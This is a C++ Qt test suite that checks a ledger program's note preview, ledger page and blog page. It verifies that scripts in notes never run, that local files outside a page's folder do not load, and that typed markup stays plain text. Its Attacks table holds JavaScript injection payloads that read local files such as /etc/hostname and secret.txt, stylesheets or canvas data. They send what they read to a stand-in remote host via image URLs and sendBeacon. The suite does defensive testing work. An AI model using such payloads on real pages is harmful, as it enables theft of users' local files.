#include "app/startup.h"
#include "platform/ui/notesbox.h"
#include "support/engineviews.h"
#include "support/mainwindowfixture.h"

#include <QAction>
#include <QApplication>
#include <QDialog>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QPushButton>
#include <QSignalSpy>
#include <QTabWidget>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

using namespace Qt::StringLiterals;

namespace {

// A one-pixel GIF image.
QByteArray pixel()
{
    return QByteArray::fromBase64("R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7");
}

// A remote host on this machine: it answers every request with the pixel and keeps the path of
// each request it was sent.
class RemoteHost
{
public:
    RemoteHost()
    {
        m_server.listen(QHostAddress::LocalHost);
        QObject::connect(&m_server, &QTcpServer::newConnection, &m_server, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    const QList<QByteArray> requestLine = socket->readLine().split(' ');
                    if (requestLine.size() > 1)
                        paths << QString::fromLatin1(requestLine[1]);
                    socket->readAll();
                    socket->write("HTTP/1.0 200 OK\r\nContent-Type: image/gif\r\nContent-Length: " +
                                  QByteArray::number(pixel().size()) + "\r\n\r\n" + pixel());
                    socket->disconnectFromHost();
                });
            }
        });
    }
    QString address() const { return u"http://127.0.0.1:%1"_s.arg(m_server.serverPort()); }

    QStringList paths;

private:
    QTcpServer m_server;
};

// The ways a script in the notes read local files or the page and sent them out. Each script first
// marks the page with its name, then sends what it read to the remote host under /leak/ and its
// name; PAGE is the page's folder, OUTSIDE a folder beside it, REMOTE the remote host.
struct Attack
{
    const char* name;
    const char* script;
    bool module = false;
};

const Attack Attacks[] = {
    {"xhr-beside", "var x = new XMLHttpRequest(); x.open('GET', 'secret.txt', false); x.send();"
                   " leak(x.responseText);"},
    {"xhr-address", "var x = new XMLHttpRequest(); x.open('GET', 'file://PAGE/secret.txt', false); x.send();"
                    " leak(x.responseText);"},
    {"xhr-elsewhere", "var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/hostname', false); x.send();"
                      " leak(x.responseText);"},
    {"fetch-beside", "fetch('secret.txt').then(function (r) { return r.text(); }).then(leak);"},
    {"fetch-outside",
     "fetch('file://OUTSIDE/secret.txt').then(function (r) { return r.text(); }).then(leak);"},
    {"frame", "var frame = document.createElement('iframe'); frame.src = 'file://OUTSIDE/secret.txt';"
              " frame.onload = function () { leak(frame.contentDocument.body.innerText); };"
              " document.body.appendChild(frame);"},
    {"module",
     "import('./secret.json', {assert: {type: 'json'}}).then(function (m) {"
     " leak(JSON.stringify(m.default)); });",
     true},
    {"stylesheets", "window.addEventListener('load', function () { var text = '';"
                    " for (var s of document.styleSheets) for (var r of s.cssRules) text += r.cssText;"
                    " leak(text); });"},
    {"canvas",
     "var image = new Image(); image.onload = function () {"
     " var canvas = document.createElement('canvas'); canvas.getContext('2d').drawImage(image, 0, 0);"
     " leak(canvas.toDataURL()); }; image.src = 'file://OUTSIDE/pixel.gif';"},
    {"beacon", "navigator.sendBeacon('REMOTE/leak/beacon', document.body.innerText);"},
};

// The notes that try every way, then show a local image beside the page, one outside its folder,
// a stylesheet outside its folder and a remote image.
QString hostileNotes(const QString& pageFolder, const QString& outside, const QString& remote)
{
    QString notes;
    for (const Attack& attack : Attacks) {
        const QString name = QString::fromLatin1(attack.name);
        const QString script = QString::fromLatin1(attack.script)
                                   .replace(u"PAGE"_s, pageFolder)
                                   .replace(u"OUTSIDE"_s, outside)
                                   .replace(u"REMOTE"_s, remote);
        notes += (attack.module ? u"<script type=\"module\">"_s : u"<script>"_s) +
                 u"document.documentElement.setAttribute('data-ran-%1', ''); (function () {"
                 u" function leak(what) { new Image().src = '%2/leak/%1?' + encodeURIComponent(what); }"
                 u" try { "_s.arg(name, remote) +
                 script + u" } catch (e) {} })();</script>\r\n"_s;
    }
    notes += u"<p id=\"probe\">probe</p><link rel=\"stylesheet\" href=\"file://%1/private.css\">"
             u"<img id=\"beside\" src=\"pixel.gif\"><img id=\"outside\" src=\"file://%1/pixel.gif\">"
             u"<img id=\"remote\" src=\"%2/remote.gif\">"_s.arg(outside, remote);
    return notes;
}

// What the page shows, read beside its scripts.
const QString Facts = uR"(JSON.stringify({
    ran: Array.from(document.documentElement.attributes).map(a => a.name)
        .filter(n => n.startsWith('data-ran-')).map(n => n.slice(9)),
    beside: document.getElementById('beside').naturalWidth,
    outside: document.getElementById('outside').naturalWidth,
    remote: document.getElementById('remote').naturalWidth,
    probe: getComputedStyle(document.getElementById('probe')).color,
    typed: Array.from(document.querySelectorAll('td')).filter(td => td.textContent.includes('typed'))
        .map(td => td.textContent + '|' + td.children.length)
}))"_s;

enum View
{
    NotesPreview,
    LedgerPage,
    BlogPage
};

} // namespace

// The program's local pages on the real engine: the notes in them are shown without running
// their scripts, a page loads local files only from its own folder, and the page still shows its
// local stylesheet, its local images and remote images.
class TestLocalPages : public QObject
{
    Q_OBJECT

    std::unique_ptr<EngineWebViewFactory> engine;
    std::unique_ptr<MainWindowFixture> f;
    RemoteHost host;
    EngineWebView* preview = nullptr;
    QString outside; // a folder beside the program folder
    QMap<int, QJsonObject> facts;

    static void writeFile(const QString& path, const QByteArray& content)
    {
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(content);
    }
    // The secret files and the pixel in a folder.
    static void layOut(const QString& folder)
    {
        QVERIFY(QDir().mkpath(folder));
        writeFile(folder + u"/secret.txt"_s, "SECRET");
        writeFile(folder + u"/secret.json"_s, "{\"secret\": 1}");
        writeFile(folder + u"/pixel.gif"_s, pixel());
        writeFile(folder + u"/private.css"_s, "#probe { color: rgb(9, 9, 9); }");
    }
    // Shows notes in the preview tab, as the user does, and waits until the page has loaded.
    void showInPreview(const QString& notes)
    {
        auto* tabs = f->control<QTabWidget>(u"SSTab2"_s);
        QSignalSpy loaded(engineViewOf(preview), &QWebEngineView::loadFinished);
        tabs->setCurrentIndex(0);
        f->control<NotesBox>(u"txtBiko"_s)->setText(notes);
        tabs->setCurrentIndex(1);
        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), 30000);
    }
    QString evaluate(const QString& script) { return evaluateIn(engineViewOf(preview), script); }

    // The facts of a page the page browser shows: the ledger page after HTML出力 or the blog page.
    QJsonObject factsInPageBrowser(View view)
    {
        QJsonObject read;
        f->dialogs.script = [&](QDialog& dialog) {
            if (dialog.objectName() == u"frmBlogPage"_s) {
                dialog.findChild<QPushButton*>(u"cmdOk"_s)->click();
                return;
            }
            auto* browser = dialog.findChild<EngineWebView*>(u"WebBrowser1"_s);
            const QString path = f->ledger.folder() + (view == BlogPage ? u"/HTML/blog-200803.html"_s
                                                                        : u"/HTML/20080321143005.html"_s);
            // The ledger page as the user opens it from the file list; the blog page opens by itself.
            if (view == LedgerPage)
                browser->Navigate(path);
            QWebEngineView* engineView = engineViewOf(browser);
            QVERIFY(QTest::qWaitFor(
                [&] {
                    return engineView->url() == QUrl::fromLocalFile(path) && !engineView->page()->isLoading();
                },
                30000));
            read = QJsonDocument::fromJson(evaluateIn(engineView, Facts).toUtf8()).object();
        };
        if (view == BlogPage)
            f->control<QAction>(u"mBlogPage"_s)->trigger();
        else
            f->control<QPushButton>(u"Command5"_s)->click();
        f->dialogs.script = nullptr;
        return read;
    }

private slots:
    void initTestCase()
    {
        engine = std::make_unique<EngineWebViewFactory>(builtEngineModule());
        f = std::make_unique<MainWindowFixture>(engine.get());
        outside = QFileInfo(f->ledger.folder()).absolutePath() + u"/outside-"_s +
                  QFileInfo(f->ledger.folder()).fileName();
        layOut(f->ledger.folder());
        layOut(f->ledger.folder() + u"/HTML"_s);
        layOut(outside);
        writeFile(f->ledger.folder() + u"/tanukeiHTML.css"_s, "body { color: rgb(1, 2, 3); }");
        f->ledger.addRows({
            {u"2008-03-05"_s, u"<b>typed</b>"_s, u"<i>typed</i> & \"x\""_s, -300,
             hostileNotes(f->ledger.folder() + u"/HTML"_s, outside, host.address())},
        });
        QVERIFY(f->start());
        preview = f->window->findChild<EngineWebView*>(u"Preview"_s);
        QVERIFY(preview);

        showInPreview(hostileNotes(f->ledger.folder(), outside, host.address()));
        facts[NotesPreview] = QJsonDocument::fromJson(evaluate(Facts).toUtf8()).object();
        facts[LedgerPage] = factsInPageBrowser(LedgerPage);
        facts[BlogPage] = factsInPageBrowser(BlogPage);
    }
    void cleanupTestCase()
    {
        QDir(outside).removeRecursively();
        f.reset();
        engine.reset();
    }

    // No script of the notes runs, so none reads a file or the page, and nothing is sent out.
    void notesReachNothing_data()
    {
        QTest::addColumn<int>("view");
        QTest::addColumn<QString>("attack");
        const std::pair<View, const char*> views[] = {
            {NotesPreview, "notes preview"}, {LedgerPage, "ledger page"}, {BlogPage, "blog page"}};
        for (const auto& [view, viewName] : views) {
            for (const Attack& attack : Attacks)
                QTest::addRow("%s, %s", viewName, attack.name)
                    << int(view) << QString::fromLatin1(attack.name);
        }
    }
    void notesReachNothing()
    {
        QFETCH(int, view);
        QFETCH(QString, attack);
        const QJsonObject page = facts.value(view);
        QVERIFY2(!page.isEmpty(), "the page gave no answer");
        QVERIFY2(!page[u"ran"_s].toArray().contains(attack), QJsonDocument(page).toJson().constData());
        QCOMPARE(host.paths.filter(u"/leak/"_s + attack), QStringList());
    }

    // A page shows local images from its own folder and remote images; a local image or stylesheet
    // outside its folder is not loaded.
    void pagesShowTheirOwnFolderAndRemoteImages_data()
    {
        QTest::addColumn<int>("view");
        QTest::newRow("notes preview") << int(NotesPreview);
        QTest::newRow("ledger page") << int(LedgerPage);
        QTest::newRow("blog page") << int(BlogPage);
    }
    void pagesShowTheirOwnFolderAndRemoteImages()
    {
        QFETCH(int, view);
        const QJsonObject page = facts.value(view);
        QVERIFY2(!page.isEmpty(), "the page gave no answer");
        QCOMPARE(page[u"beside"_s].toInt(), 1);
        QCOMPARE(page[u"remote"_s].toInt(), 1);
        QCOMPARE(page[u"outside"_s].toInt(), 0);
        QVERIFY(page[u"probe"_s].toString() != u"rgb(9, 9, 9)"_s);
        QVERIFY(host.paths.contains(u"/remote.gif"_s));
    }

    // The category and the details of a row show as they were typed (or imported), markup and all.
    void categoryAndDetailsShowAsTyped_data()
    {
        QTest::addColumn<int>("view");
        QTest::newRow("ledger page") << int(LedgerPage);
        QTest::newRow("blog page") << int(BlogPage);
    }
    void categoryAndDetailsShowAsTyped()
    {
        QFETCH(int, view);
        // Each cell that shows them (the blog page also has the category in its totals) holds the
        // text alone, no element.
        const QVariantList cells = facts.value(view)[u"typed"_s].toArray().toVariantList();
        QVERIFY(cells.contains(u"<b>typed</b>|0"_s));
        QVERIFY(cells.contains(u"<i>typed</i> & \"x\"|0"_s));
        for (const QVariant& cell : cells)
            QVERIFY2(cell.toString().endsWith(u"|0"_s), qPrintable(cell.toString()));
    }

    // The preview still shows its stylesheet; a folder shows its listing, without a script.
    void previewStylesheetAndFolderListing()
    {
        showInPreview(u"<p>x</p>"_s);
        QCOMPARE(evaluate(u"getComputedStyle(document.body).color"_s), u"rgb(1, 2, 3)"_s);

        writeFile(f->ledger.folder() + u"/<i>a&b.txt"_s, "x");
        preview->Navigate(f->ledger.folder());
        QTRY_VERIFY_WITH_TIMEOUT(
            evaluate(u"document.body ? document.body.innerText : ''"_s).contains(u"secret.txt"_s), 30000);
        QCOMPARE(evaluate(u"String(document.scripts.length)"_s), u"0"_s);
        QVERIFY(evaluate(u"document.body.innerText"_s).contains(u"HTML/"_s));
        QVERIFY(evaluate(u"document.body.innerText"_s).contains(u"<i>a&b.txt"_s));
        QCOMPARE(evaluate(u"String(document.querySelectorAll('i').length)"_s), u"0"_s);
        QCOMPARE(evaluate(u"document.querySelector('a[href=\"HTML/\"]').href"_s),
                 QUrl::fromLocalFile(f->ledger.folder() + u"/HTML/"_s).toString());
    }
};

int main(int argc, char** argv)
{
    prepareWebEngineEnvironment();
    QApplication app(argc, argv);
    TestLocalPages test;
    return QTest::qExec(&test, argc, argv);
}
#include "tst_localpages.moc"
